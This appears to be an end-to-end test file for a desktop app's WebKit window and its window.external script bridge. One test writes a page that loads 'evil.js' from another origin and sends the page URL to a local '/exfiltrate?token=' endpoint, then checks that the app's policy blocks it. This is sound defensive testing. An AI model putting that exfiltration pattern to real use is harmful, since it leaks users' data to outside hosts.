// The window and the script bridge end to end: the test host (bridge_host) started by
// WebKitWebDriver, its page calling test operations through window.external.
import { before, after, describe, it } from 'node:test';
import assert from 'node:assert/strict';
import fs from 'node:fs';
import http from 'node:http';
import os from 'node:os';
import path from 'node:path';
import { Driver, freePort } from './webdriver.mjs';

const HOST = process.env.LW_BRIDGE_HOST;
const PAGES = process.env.LW_E2E_PAGES;
const ARTIFACTS = process.env.LW_E2E_ARTIFACTS;
const WEBDRIVER = process.env.LW_WEBDRIVER || 'WebKitWebDriver';

const DISP_E_BADPARAMCOUNT = -2147352562;
const DISP_E_TYPEMISMATCH = -2147352571;
const DISP_E_MEMBERNOTFOUND = -2147352573;
const DISP_E_UNKNOWNNAME = -2147352570;

let driver;

async function startHost(extraArgs = [], pages = PAGES) {
  const started = await Driver.start(WEBDRIVER);
  await started.newSession({
    browserName: 'QuillmapInstall',
    'webkitgtk:browserOptions': { binary: HOST, args: ['--automation', `--pages=${pages}`, ...extraArgs] },
  });
  await started.sessionRequest('POST', '/timeouts', { script: 120000 });
  return started;
}

function windowState() {
  return driver.execute('return JSON.parse(window.external.windowState())');
}

// Runs fn(external) in the page and returns [error number] or [null, value].
const outcome = `
  return (function (fn) {
    try { return [null, fn(window.external)]; } catch (e) { return [e.number === undefined ? String(e) : e.number, null]; }
  })(arguments[0] ? new Function('external', arguments[0]) : null);`;

function inPage(body) {
  return driver.execute(outcome, body);
}

// A server of another origin on the same machine, as a page might be lured to load from.
let outside;
const outsideRequests = [];
let pagesCopy;

// The test pages, plus one that loads a script and more from the outside server.
function pagesWithOutsideContent(port) {
  const folder = fs.mkdtempSync(path.join(os.tmpdir(), 'lw-e2e-pages-'));
  fs.cpSync(PAGES, folder, { recursive: true });
  const origin = `http://127.0.0.1:${port}`;
  fs.writeFileSync(path.join(folder, 'outside.html'), `<!DOCTYPE html>
<html><head><meta charset="utf-8"><title>Outside content</title>
<script>
  window.violations = [];
  document.addEventListener('securitypolicyviolation', function (e) { window.violations.push(e.blockedURI); });
  window.inlineRan = true;
</script>
<script src="${origin}/evil.js"></script>
<link rel="stylesheet" href="${origin}/evil.css">
</head><body><img id="picture" src="${origin}/evil.png" alt="">
<script>
  window.fetchOutcome = 'pending';
  fetch('${origin}/exfiltrate?token=' + encodeURIComponent(location.href))
    .then(function () { window.fetchOutcome = 'sent'; }, function () { window.fetchOutcome = 'blocked'; });
</script></body></html>`);
  return folder;
}

describe('bridge', () => {
  before(async () => {
    assert.ok(HOST && PAGES, 'LW_BRIDGE_HOST and LW_E2E_PAGES must be set');
    const port = await freePort();
    outside = http.createServer((request, response) => {
      outsideRequests.push(request.url);
      response.setHeader('Access-Control-Allow-Origin', '*');
      response.end(request.url.startsWith('/evil.js')
        ? 'window.evilRan = true; window.evilSawExternal = typeof window.external.typedValue;'
        : '');
    });
    await new Promise((resolve) => outside.listen(port, '127.0.0.1', resolve));
    pagesCopy = pagesWithOutsideContent(port);
    driver = await startHost([], pagesCopy);
    await driver.waitFor("return window.loadResults !== undefined && document.readyState === 'complete'");
  });

  after(async () => {
    if (driver) await driver.quit();
    driver = null;
    if (outside) outside.close();
    if (pagesCopy) fs.rmSync(pagesCopy, { recursive: true, force: true });
  });

  it('serves the page whose load-time calls reach the native side', async () => {
    const results = await driver.execute('return window.loadResults');
    assert.deepEqual(results, { textLength: 5 });
    assert.equal(await driver.sessionRequest('GET', '/title'), 'Bridge test');
    assert.equal(await driver.execute("return document.getElementById('status').textContent"), 'ready');
  });

  it('shows a borderless HTMLUI window sized by the page, titled by the page, without script dialogs', async () => {
    const state = await windowState();
    assert.deepEqual(state, { title: 'Bridge test', visible: true, decorated: false, name: 'HTMLUI', width: 640, height: 360 });
    const rect = await driver.sessionRequest('GET', '/window/rect');
    assert.deepEqual([rect.width, rect.height], [640, 360]);
    assert.deepEqual(await driver.execute("alert('a'); var c = confirm('b'); var p = prompt('c'); return [c, p, 'continued'];"),
                     [false, null, 'continued']);
    await driver.execute("document.title = 'Retitled';");
    await driver.waitFor("return JSON.parse(window.external.windowState()).title === 'Retitled'");
  });

  it('returns each Variant type as the matching script value', async () => {
    const values = await driver.execute(`
      return ['empty', 'null', 'i4', 'ui4', 'r8', 'bstr', 'true', 'false'].map(function (kind) {
        var v = window.external.typedValue(kind);
        return [kind, typeof v, v === undefined ? 'undefined' : v];
      });`);
    assert.deepEqual(values, [
      ['empty', 'undefined', 'undefined'],
      ['null', 'object', null],
      ['i4', 'number', -123456],
      ['ui4', 'number', 4000000000],
      ['r8', 'number', 2.5],
      ['bstr', 'string', 'text ✓ "quoted"'],
      ['true', 'boolean', true],
      ['false', 'boolean', false],
    ]);
  });

  it('converts script arguments to Variants and back', async () => {
    const [error, types] = await inPage(`
      var f = function () {};
      return [external.typeOf('a'), external.typeOf(true), external.typeOf(5), external.typeOf(-2147483648),
              external.typeOf(2147483648), external.typeOf(1.5), external.typeOf(null), external.typeOf(undefined),
              external.typeOf(f), external.typeOf({}),
              external.echo(f) === f, external.echo('x\\u0000y') === 'x\\u0000y', isNaN(external.echo(NaN)),
              external.echo(-Infinity) === -Infinity];`);
    assert.equal(error, null);
    assert.deepEqual(types, [8, 11, 3, 3, 5, 5, 1, 0, 9, 9, true, true, true, true]);
  });

  it('turns failing HRESULTs into exceptions carrying the code', async () => {
    const cases = [
      ['return external.takesText();', DISP_E_BADPARAMCOUNT],
      ["return external.takesText('a', 'b');", DISP_E_BADPARAMCOUNT],
      ['return external.takesText(1);', DISP_E_TYPEMISMATCH],
      ['return external.takesText(true);', DISP_E_TYPEMISMATCH],
      ['return external.wrongKind();', DISP_E_MEMBERNOTFOUND],
      ['return external.noSuchOperation();', DISP_E_UNKNOWNNAME],
      ['return external.TakesText;', DISP_E_UNKNOWNNAME],
    ];
    for (const [body, number] of cases) {
      assert.deepEqual(await inPage(body), [number, null], body);
    }
    const isError = await driver.execute('try { window.external.takesText(); } catch (e) { return e instanceof Error; }');
    assert.equal(isError, true);
  });

  it('keeps expandos assigned by the page', async () => {
    const [error, values] = await inPage(`
      external.myExpando = 'first';
      var a = external.myExpando;
      external.myExpando = 42;
      var b = external.myExpando;
      external.fnExpando = function (x) { return x * 2; };
      var c = external.fnExpando(21);
      var had = 'myExpando' in external;
      var deleted = delete external.myExpando;
      var gone;
      try { external.myExpando; gone = 'still there'; } catch (e) { gone = e.number; }
      var opDeleted = delete external.takesText;
      return [a, b, c, had, deleted, gone, 'myExpando' in external, opDeleted];`);
    assert.equal(error, null);
    assert.deepEqual(values, ['first', 42, 42, true, true, DISP_E_UNKNOWNNAME, false, false]);
  });

  it('delivers 1000 progress calls and the final call in order, nothing after the final one', async () => {
    const calls = await driver.executeAsync(`
      var done = arguments[arguments.length - 1];
      var calls = [];
      window.external.runProgress(1000, function (result, current, total) {
        calls.push([result, current, total]);
        if (result === 0) setTimeout(function () { done(calls); }, 500);
      });`);
    assert.equal(calls.length, 1001);
    for (let i = 0; i < 1000; ++i) assert.deepEqual(calls[i], [10, i + 1, 1000], `call ${i}`);
    assert.deepEqual(calls[1000], [0, 1000, 1000]);
  });

  it('keeps calling back when a callback throws', async () => {
    const count = await driver.executeAsync(`
      var done = arguments[arguments.length - 1];
      var count = 0;
      window.external.runProgress(3, function (result) {
        ++count;
        if (result === 0) setTimeout(function () { done(count); }, 200);
        throw new Error('page bug');
      });`);
    assert.equal(count, 4);
  });

  it('holds a synchronous call while a message box waits 30 s for the user', async () => {
    const [error, value] = await inPage(`
      var start = Date.now();
      var result = external.messageBox('Held open for thirty seconds', 'answer:30000:ok');
      return [typeof result, Date.now() - start];`);
    assert.equal(error, null);
    assert.equal(value[0], 'undefined');
    assert.ok(value[1] >= 29000, `returned after ${value[1]} ms`);
    assert.deepEqual(await inPage("return [external.askConfirm('Sure?', 'answer:200:cancel'), external.askConfirm('Sure?', 'answer:200:ok')];"),
                     [null, [false, true]]);
  });

  it('keeps a screenshot of the window with the test page', async () => {
    await driver.executeAsync(`
      var done = arguments[arguments.length - 1];
      requestAnimationFrame(function () { requestAnimationFrame(function () { done(true); }); });`);
    const png = Buffer.from(await driver.sessionRequest('GET', '/screenshot'), 'base64');
    assert.equal(png.subarray(1, 4).toString(), 'PNG');
    fs.mkdirSync(ARTIFACTS, { recursive: true });
    fs.writeFileSync(path.join(ARTIFACTS, 'bridge-window.png'), png);
  });

  it('keeps timers and page callbacks running while a message box is open', async () => {
    const seen = await driver.executeAsync(`
      var done = arguments[arguments.length - 1];
      var ticks = 0;
      var timer = setInterval(function () { ++ticks; }, 50);
      var calls = 0;
      var finalAt = null;
      window.external.runProgress(300, function (result) {
        ++calls;
        if (result === 0) finalAt = Date.now();
      });
      window.external.messageBox('Timers and callbacks go on', 'answer:2500:ok');
      var closedAt = Date.now();
      clearInterval(timer);
      var ticksDuringBox = ticks;
      setTimeout(function () {
        done({ticksDuringBox: ticksDuringBox, calls: calls, finalDuringBox: finalAt !== null && finalAt <= closedAt});
      }, 300);`);
    assert.equal(seen.calls, 301);
    assert.ok(seen.finalDuringBox, 'the final callback came only after the box closed');
    assert.ok(seen.ticksDuringBox >= 10, `the page's timer ran ${seen.ticksDuringBox} times during the box`);
  });

  it('chooses OK when Return is pressed in an OK/Cancel box', async () => {
    assert.deepEqual(await inPage("return external.askConfirm('Continue?', 'answer:300:return');"), [null, true]);
  });

  it('keeps a huge window size within the screen, and the page answering', async () => {
    await driver.execute('window.external.setWindowSize(100000, 100000);');
    const state = await windowState();
    assert.ok(state.width <= 1280 && state.height <= 1024, `window of ${state.width} x ${state.height}`);
    assert.ok(state.width > 0 && state.height > 0);
    assert.deepEqual(await inPage("return external.typedValue('i4');"), [null, -123456]);
    await driver.execute('window.external.setWindowSize(640, 360);');
  });

  it('runs no script of another origin in its pages, and sends nothing there', async () => {
    await driver.execute("location.href = 'outside.html';");
    await driver.waitFor("return document.title === 'Outside content' && document.readyState === 'complete' && window.fetchOutcome !== 'pending'");
    const seen = await driver.execute(`return {inline: window.inlineRan === true, evil: window.evilRan === true,
      fetch: window.fetchOutcome, picture: document.getElementById('picture').naturalWidth, violations: window.violations};`);
    assert.equal(seen.inline, true, "the page's own inline script must run");
    assert.equal(seen.evil, false, 'the outside script ran');
    assert.equal(seen.fetch, 'blocked');
    assert.equal(seen.picture, 0);
    assert.ok(seen.violations.some((uri) => uri.includes('/evil.js')), JSON.stringify(seen.violations));
    assert.deepEqual(outsideRequests, [], 'the outside server was asked for something');
    assert.deepEqual(await inPage("return external.typedValue('i4');"), [null, -123456]);
  });

  it('navigates in place to another page of the folder, which gets the bridge too', async () => {
    await driver.execute("location.href = 'second.html';");
    await driver.waitFor("return document.title === 'Second page' && document.readyState === 'complete'");
    assert.deepEqual(await inPage("return external.typedValue('i4');"), [null, -123456]);
    assert.equal((await windowState()).title, 'Second page');
    const calls = await driver.executeAsync(`
      var done = arguments[arguments.length - 1];
      var calls = 0;
      window.external.runProgress(5, function (result) {
        ++calls;
        if (result === 0) done(calls);
      });`);
    assert.equal(calls, 6, 'callbacks reach the new page');
  });

  it('closes the window when the page asks', async () => {
    await driver.execute('setTimeout(function () { window.external.closeWindow(); }, 300);');
    const exited = await new Promise((resolve) => {
      const timer = setTimeout(() => resolve(false), 10000);
      const poll = setInterval(async () => {
        try {
          await driver.sessionRequest('GET', '/title');
        } catch {
          clearInterval(poll);
          clearTimeout(timer);
          resolve(true);
        }
      }, 200);
    });
    assert.ok(exited, 'the session should end with the window');
  });
});

describe('a page that never sizes the window', () => {
  before(async () => {
    driver = await startHost(['--start=second.html']);
    await driver.waitFor("return document.readyState === 'complete'");
  });

  after(async () => {
    if (driver) await driver.quit();
    driver = null;
  });

  it('is shown at the default 400 by 200 once loaded', async () => {
    await driver.waitFor('return JSON.parse(window.external.windowState()).visible');
    const state = await windowState();
    assert.deepEqual([state.width, state.height, state.title], [400, 200, 'Second page']);
  });
});
